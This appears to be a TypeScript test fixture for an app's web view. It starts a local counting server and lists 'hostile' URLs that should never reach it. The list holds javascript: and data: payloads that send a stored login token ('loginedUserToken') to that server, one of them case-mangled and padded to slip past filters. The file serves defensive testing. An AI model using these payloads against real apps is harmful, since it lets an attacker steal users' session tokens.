import { createServer } from 'node:http';
import type { AddressInfo } from 'node:net';

export interface Listener {
  url: string;
  hits: () => number;
  close: () => Promise<void>;
}

/** A server of this machine that counts every request it gets: a hostile address must reach it never. */
export async function listener(): Promise<Listener> {
  let hits = 0;
  const server = createServer((_req, res) => {
    hits += 1;
    res.end('ok');
  });
  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
  const { port } = server.address() as AddressInfo;
  return {
    url: `http://127.0.0.1:${port}/`,
    hits: () => hits,
    close: () => new Promise((resolve) => server.close(() => resolve())),
  };
}

/** Addresses that would take the token to `to` if they ran in the app's origin or got it filled in. */
export const hostile = (to: string) => [
  `javascript:fetch('${to}?t='+localStorage.getItem('loginedUserToken'))`,
  `  JaVaScRiPt:fetch('${to}?t='+localStorage.getItem('loginedUserToken'))`,
  `data:text/html,<img src="${to}?t={token}">`,
];

/** The web view's error view. */
export const ERROR_TEXT = '该页面无法打开，请检查网络~';
